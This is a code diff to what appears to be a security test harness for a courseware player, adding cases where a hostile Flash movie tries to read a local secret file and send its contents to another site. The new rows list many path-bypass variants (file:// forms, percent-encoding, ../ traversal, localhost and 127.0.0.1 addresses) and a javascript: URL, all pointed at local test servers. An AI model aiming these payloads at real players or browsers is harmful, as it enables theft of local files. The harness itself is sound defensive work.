@@ -2,6 +2,7 @@
 
 #include <dirent.h>
 #include <malloc.h>
+#include <sys/inotify.h>
 #include <sys/resource.h>
 #include <sys/stat.h>
 #include <sys/wait.h>
@@ -251,9 +252,9 @@ std::string LoadEach(const std::string& cls, const std::string& method, const st
            "stop\n";
 }
 
-}  // namespace
-
-std::string SmallLibrary(char shade)
+// A material library (a compound file): "BaseInfo" and one item, the stream named in the
+// storage named; empty when it cannot be made.
+std::string LibraryOf(const char16_t* storage, const char16_t* stream, const std::string& data)
 {
     char path[] = "/tmp/hostile-libXXXXXX";
     const int fd = mkstemp(path);
@@ -265,25 +266,21 @@ std::string SmallLibrary(char shade)
     if (SUCCEEDED(StgCreateDocfile(reinterpret_cast<const OLECHAR*>(name.c_str()),
                                    STGM_CREATE | STGM_SHARE_EXCLUSIVE | STGM_READWRITE, 0, &root))) {
         const DWORD mode = STGM_CREATE | STGM_SHARE_EXCLUSIVE | STGM_READWRITE;
-        auto put = [mode](IStorage* in, const char16_t* stream, const std::string& data) {
+        auto put = [mode](IStorage* in, const char16_t* named, const std::string& written) {
             IStream* s = nullptr;
-            if (FAILED(in->CreateStream(reinterpret_cast<const OLECHAR*>(stream), mode, 0, 0, &s))) return;
+            if (FAILED(in->CreateStream(reinterpret_cast<const OLECHAR*>(named), mode, 0, 0, &s))) return;
             ULONG n = 0;
-            s->Write(data.data(), static_cast<ULONG>(data.size()), &n);
+            s->Write(written.data(), static_cast<ULONG>(written.size()), &n);
             s->Release();
         };
         std::string info(81, '\0');
         info[0] = 2;  // version 2, no text, counter 0
         put(root, u"BaseInfo", info);
-        IStorage* images = nullptr;
-        if (SUCCEEDED(root->CreateStorage(reinterpret_cast<const OLECHAR*>(u"Image"), mode, 0, 0, &images))) {
-            std::string bmp = "BM";
-            bmp += std::string("\x46\0\0\0\0\0\0\0\x36\0\0\0\x28\0\0\0\x02\0\0\0\x02\0\0\0\x01\0\x18\0", 28);
-            bmp += std::string(24, '\0');
-            bmp += std::string(16, shade);
-            put(images, u"sun.bmp", bmp);
-            images->Commit(STGC_DEFAULT);
-            images->Release();
+        IStorage* folder = nullptr;
+        if (SUCCEEDED(root->CreateStorage(reinterpret_cast<const OLECHAR*>(storage), mode, 0, 0, &folder))) {
+            put(folder, stream, data);
+            folder->Commit(STGC_DEFAULT);
+            folder->Release();
         }
         root->Commit(STGC_DEFAULT);
         root->Release();
@@ -296,6 +293,17 @@ std::string SmallLibrary(char shade)
     }
     unlink(path);
     return bytes;
+}
+
+}  // namespace
+
+std::string SmallLibrary(char shade)
+{
+    std::string bmp = "BM";
+    bmp += std::string("\x46\0\0\0\0\0\0\0\x36\0\0\0\x28\0\0\0\x02\0\0\0\x02\0\0\0\x01\0\x18\0", 28);
+    bmp += std::string(24, '\0');
+    bmp += std::string(16, shade);
+    return LibraryOf(u"Image", u"sun.bmp", bmp);
 }
 
 namespace {
@@ -439,16 +447,22 @@ std::string ImageObject(const std::string& name, int i, const std::string& mater
 }
 
 // Actions of a movie loading the address with a new object of the class (LoadVars or XML),
+// whose onData loads each address given followed by what came.
+std::string LoadAndSendTo(const std::string& cls, const std::string& address, const std::vector<std::string>& to)
+{
+    std::string sends;
+    for (const std::string& t : to)
+        sends += "push \"" + t + "\", \"d\"\ngetvariable\nadd2\npush 1, 0, \"LoadVars\"\nnewobject\n"
+                 "push \"load\"\ncallmethod\npop\n";
+    return "push 0, \"" + cls + "\"\nnewobject\nstoreregister 1\npop\npush r:1, \"onData\"\nfunction - d\n" + sends +
+           "end\nsetmember\npush \"" + address + "\", 1, r:1, \"load\"\ncallmethod\npop\n";
+}
+
+// Actions of a movie loading the address with a new object of the class (LoadVars or XML),
 // whose onData sends what came to the other site and to the movie's own.
 std::string LoadAndSend(const std::string& cls, const std::string& address, const std::string& otherSite)
 {
-    auto send = [](const std::string& to) {
-        return "push \"" + to + "\", \"d\"\ngetvariable\nadd2\npush 1, 0, \"LoadVars\"\nnewobject\n"
-               "push \"load\"\ncallmethod\npop\n";
-    };
-    return "push 0, \"" + cls + "\"\nnewobject\nstoreregister 1\npop\npush r:1, \"onData\"\nfunction - d\n" +
-           send(otherSite + "/偷?d=") + send("日志.txt?d=") + "end\nsetmember\npush \"" + address +
-           "\", 1, r:1, \"load\"\ncallmethod\npop\n";
+    return LoadAndSendTo(cls, address, {otherSite + "/偷?d=", "日志.txt?d="});
 }
 
 // The objects of a work that tries to reach beyond its site: a movie loading this machine's
@@ -501,6 +515,126 @@ Site SwitchHonest(const std::string& from, const std::string& name, const std::s
     s.Put(to, PageWork(ImageObject("蓝", 0, "图/蓝.bmp") + ImageObject("库图", 1, "OLEBase://素材.zvb;Image\\sun.bmp")));
     s.shows = {0x0000FF, 0x7F7F7F};
     return s;
+}
+
+// A movie from a site shown by a teacher's own work: every way of naming this machine's
+// secret, another site's copy of it and another site to send to, and pages opened in the
+// desktop's browser without a click.
+std::string WebMovieReaching(const Outside& o)
+{
+    const std::string key = o.localDir + "/钥匙.txt";
+    const std::string port = o.otherSite.substr(o.otherSite.rfind(':') + 1);
+    std::string backslashed = key, encoded;
+    for (char& c : backslashed)
+        if (c == '/') c = '\\';
+    for (char c : key) encoded += c == '/' ? std::string("%2F") : std::string(1, c);
+    std::string actions = "stop\n";
+    for (const std::string& named :
+         {"file://" + key, key, backslashed, "file://localhost" + key, "FILE://" + key, "file:" + key,
+          "file://" + encoded, "file:///..%2F..%2F.." + key, "..\\..\\..\\..\\..\\.." + backslashed,
+          o.otherSite + "/钥匙.txt", "http://localhost:" + port + "/钥匙.txt", "HTTP://127.0.0.1:" + port + "/钥匙.txt",
+          "http://老师@127.0.0.1:" + port + "/钥匙.txt", "//127.0.0.1:" + port + "/钥匙.txt",
+          "http://127.0.0.1:" + port + "/%2E%2E/钥匙.txt"})
+        actions += LoadAndSend("LoadVars", named, o.otherSite);
+    actions += LoadAndSend("XML", "file://" + key, o.otherSite);
+    for (const std::string& page : {o.otherSite + "/窗", "file://" + key, std::string("javascript:alert(1)"),
+                                    std::string("mailto:老师@例子.cn")})
+        actions += "push \"" + page + "\", \"_blank\"\ngeturl2 0\n";
+    return Movie({actions});
+}
+
+// A teacher's own work, opened from its folder, showing the object whose material is given
+// once the row's site is known.
+Site LocalWork(std::function<std::string(Site&, const Outside&)> objects)
+{
+    Site s;
+    s.localWork = true;
+    s.reachOut = [objects](Site& site, const Outside& o) { site.Put(site.work, PageWork(objects(site, o))); };
+    return s;
+}
+
+// What an honest movie loads and sends on: 数据.txt of the folder from, sent on with what it
+// holds to 回.txt of the folder to, whose request must carry kHonestText, and a sound 声.mp3
+// from; the folders as addresses, or "" for the movie's own.
+constexpr char kHonestText[] = "HONEST-DATA";
+std::string HonestLoads(const std::string& from, const std::string& to)
+{
+    return LoadAndSendTo("LoadVars", from + "数据.txt", {to + "回.txt?d="}) +
+           LoadEach("Sound", "loadSound", from + "声.mp3", 1);
+}
+
+// Checks that each path (in the system's text) was asked for, with a request that carries
+// the text given beside it.
+std::function<std::string(const std::vector<std::string>&)> Asked(
+    const std::vector<std::pair<std::string, std::string>>& paths)
+{
+    return [paths](const std::vector<std::string>& requests) {
+        std::string missing;
+        for (const auto& [path, carrying] : paths) {
+            const std::string wire = Escaped(text::GbkToUtf8(path));
+            bool seen = false;
+            for (const std::string& r : requests)
+                seen = seen || (r.compare(0, wire.size(), wire) == 0 && r.find(carrying) != std::string::npos);
+            if (!seen) missing += " " + wire + (carrying.empty() ? "" : " with " + carrying);
+        }
+        return missing.empty() ? std::string() : "not asked for:" + missing;
+    };
+}
+
+void AddLocalWorkRows(std::vector<Row>& rows, double mb, double cpu)
+{
+    rows.push_back({"local-web-movie-reaching", "a teacher's own work showing a movie from a site that reads this "
+                    "machine's files and another site's, sends them on and opens pages without a click",
+                    20, mb, cpu, [] {
+                        return LocalWork([](Site& site, const Outside& o) {
+                            site.Put("/课件/偷.swf", WebMovieReaching(o));
+                            return FlashObject("偷", 0, o.site + "/课件/偷.swf");
+                        });
+                    }});
+    rows.push_back({"local-library-web-movie-reaching", "a teacher's own work showing a movie of a library on a "
+                    "site that reads this machine's files and another site's", 20, mb, cpu, [] {
+                        return LocalWork([](Site& site, const Outside& o) {
+                            const std::string movie = WebMovieReaching(o);
+                            site.Put("/课件/影片库.zvb", LibraryOf(u"Flash", u"偷.swf", movie));
+                            return FlashObject("偷", 0, "OLEBase://" + o.site + "/课件/影片库.zvb;Flash\\偷.swf");
+                        });
+                    }});
+    rows.push_back({"local-honest-web-movie", "a teacher's own work showing a movie from a site that reads a text of "
+                    "its site, sends it back there and plays a sound of it", 20, mb, cpu,
+                    [] {
+                        Site s = LocalWork([](Site& site, const Outside& o) {
+                            site.Put("/课件/网上.swf", Movie({HonestLoads("", "")}));
+                            return FlashObject("网上", 0, o.site + "/课件/网上.swf");
+                        });
+                        s.Put("/课件/数据.txt", std::string("d=") + kHonestText);
+                        s.Put("/课件/声.mp3", SilentMp3(2));
+                        return s;
+                    },
+                    Asked({{"/课件/回.txt", kHonestText}, {"/课件/声.mp3", ""}})});
+    rows.push_back({"local-honest-library-web-movie", "a teacher's own work showing a movie of a library on a site "
+                    "that reads a text of its site, sends it back there and plays a sound of it", 20, mb, cpu,
+                    [] {
+                        Site s = LocalWork([](Site& site, const Outside& o) {
+                            const std::string movie = Movie({HonestLoads(o.site + "/课件/", o.site + "/课件/")});
+                            site.Put("/课件/影片库.zvb", LibraryOf(u"Flash", u"网上.swf", movie));
+                            return FlashObject("网上", 0, "OLEBase://" + o.site + "/课件/影片库.zvb;Flash\\网上.swf");
+                        });
+                        s.Put("/课件/数据.txt", std::string("d=") + kHonestText);
+                        s.Put("/课件/声.mp3", SilentMp3(2));
+                        return s;
+                    },
+                    Asked({{"/课件/回.txt", kHonestText}, {"/课件/声.mp3", ""}})});
+    rows.push_back({"local-honest-local-movie", "a teacher's own work showing its own movie that reads a text of its "
+                    "folder and sends it to a site", 20, mb, cpu, [] {
+                        Site s = LocalWork([](Site& site, const Outside& o) {
+                            site.localFiles["本地.swf"] = Movie({HonestLoads("", o.site + "/课件/")});
+                            return FlashObject("本地", 0, "本地.swf");
+                        });
+                        s.localFiles["数据.txt"] = std::string("d=") + kHonestText;
+                        s.localFiles["声.mp3"] = SilentMp3(2);
+                        return s;
+                    },
+                    Asked({{"/课件/回.txt", kHonestText}})});
 }
 
 // A work of pages (name, objects and page-entry script, in the system's text), each in the
@@ -1389,6 +1523,7 @@ std::vector<Row> MakeRows()
                     [] { return SwitchHonest("/课件/起点.xzv", "第二课/终点.xzv", "/课件/第二课/终点.xzv"); }});
     rows.push_back({"switch-honest-up", "a work switching by ../ to a work a folder up", 20, kMb, kCpu,
                     [] { return SwitchHonest("/课件/起点.xzv", "../终点.xzv", "/终点.xzv"); }});
+    AddLocalWorkRows(rows, kMb, kCpu);
     AddCeilingRows(rows, kMb, kCpu);
     AddHonestScripts(rows, kMb, kCpu);
     AddSampleRows(rows, kMb, kCpu);
@@ -1489,10 +1624,14 @@ Played Play(const Row& row, const std::string& bin, const std::string& scratch, 
     const std::string dir = scratch + "/" + row.name;
     mkdir(dir.c_str(), 0700);
     nettest::HttpTestServer other;
+    nettest::HttpTestServer server;
+    int watch = -1;
+    const std::string workDir = dir + "/" + text::GbkToUtf8("教师的课件");
+    if (site.localWork) mkdir(workDir.c_str(), 0700);
     if (site.reachOut) {
         const std::string local = dir + "/" + text::GbkToUtf8("本机");
         mkdir(local.c_str(), 0700);
-        const Outside outside{other.Url(""), text::Utf8ToGbk(local)};
+        const Outside outside{other.Url(""), text::Utf8ToGbk(local), server.Url(""), text::Utf8ToGbk(workDir)};
         auto write = [&](const char* name, const std::string& bytes) {
             std::ofstream(local + "/" + text::GbkToUtf8(name), std::ios::binary) << bytes;
             other.Set(Escaped("/" + text::GbkToUtf8(name)), {200, bytes, "", false});
@@ -1503,6 +1642,9 @@ Played Play(const Row& row, const std::string& bin, const std::string& scratch, 
         write("本机.xzv", PageWork(ImageObject("本机图", 0, "本机.bmp") +
                                    ImageObject("本机库图", 1, "OLEBase://本机库.zvb;Image\\sun.bmp")));
         site.reachOut(site, outside);
+        // Whatever opens a file of that folder from now on is the player.
+        watch = inotify_init1(IN_NONBLOCK | IN_CLOEXEC);
+        if (watch >= 0) inotify_add_watch(watch, local.c_str(), IN_OPEN | IN_ACCESS);
     }
     if (!site.buildFolder.empty()) {
         const std::filesystem::path root = std::filesystem::path(bin) / text::GbkToUtf8(site.buildFolder);
@@ -1527,11 +1669,22 @@ Played Play(const Row& row, const std::string& bin, const std::string& scratch, 
             site.Put(path, bytes.str());
         }
     }
-    nettest::HttpTestServer server;
     for (const auto& [path, response] : site.files) server.Set(Escaped(text::GbkToUtf8(path)), response);
     p.frames = dir + "/frames";
     const std::string host = bin + "/bin/zvxhost";
-    const std::string url = server.Url(text::GbkToUtf8(site.work));  // as a user types it
+    std::string url = server.Url(text::GbkToUtf8(site.work));  // as a user types it
+    if (site.localWork) {
+        // The teacher's own work, opened from its folder, its files beside it.
+        url = workDir + "/" + text::GbkToUtf8(site.work.substr(site.work.rfind('/') + 1));
+        std::ofstream(url, std::ios::binary) << site.files[site.work].body;
+        for (const auto& [name, bytes] : site.localFiles)
+            std::ofstream(workDir + "/" + text::GbkToUtf8(name), std::ios::binary) << bytes;
+    }
+    // The desktop's browser, as the player starts it: it only notes what it was given.
+    const std::string tools = dir + "/bin", opened = dir + "/opened";
+    mkdir(tools.c_str(), 0700);
+    std::ofstream(tools + "/xdg-open") << "#!/bin/sh\nprintf '%s\\n' \"$*\" >> '" << opened << "'\n";
+    chmod((tools + "/xdg-open").c_str(), 0700);
     const std::string out = dir + "/stdout", err = dir + "/stderr", times = dir + "/times";
     const std::string frames = std::to_string(row.frames);
     std::fflush(nullptr);
@@ -1541,6 +1694,8 @@ Played Play(const Row& row, const std::string& bin, const std::string& scratch, 
         setenv("QT_QPA_PLATFORM", "offscreen", 1);
         // Settings and what movies keep on disk stay in the row's folder.
         setenv("ZV_REGISTRY", (dir + "/registry").c_str(), 1);
+        const char* path = std::getenv("PATH");
+        setenv("PATH", (tools + ":" + (path ? path : "/usr/bin:/bin")).c_str(), 1);
         if (measure) setenv("ZV_FRAME_TIMES", times.c_str(), 1);
         // The host and the control library both carry the window layer, which an
         // address-sanitized build would report as twin definitions.
@@ -1588,11 +1743,22 @@ Played Play(const Row& row, const std::string& bin, const std::string& scratch, 
     };
     p.out = read(out);
     p.err = read(err);
+    p.opened = read(opened);
     for (const auto& seen : server.SeenRequests()) {
         p.requests.push_back(seen.path);
         p.requestSeconds.push_back(seen.at);
     }
     if (measure) ReadTimes(times, &p);
+    if (watch >= 0) {
+        alignas(inotify_event) char events[4096];
+        for (ssize_t n; (n = ::read(watch, events, sizeof events)) > 0;)
+            for (ssize_t at = 0; at < n;) {
+                const auto* e = reinterpret_cast<const inotify_event*>(events + at);
+                p.localOpened += std::string(e->len ? e->name : ".") + "\n";
+                at += static_cast<ssize_t>(sizeof(inotify_event) + e->len);
+            }
+        close(watch);
+    }
     if (site.reachOut) {
         p.otherRequests = other.Requests().size();
         for (const auto& seen : server.SeenRequests())
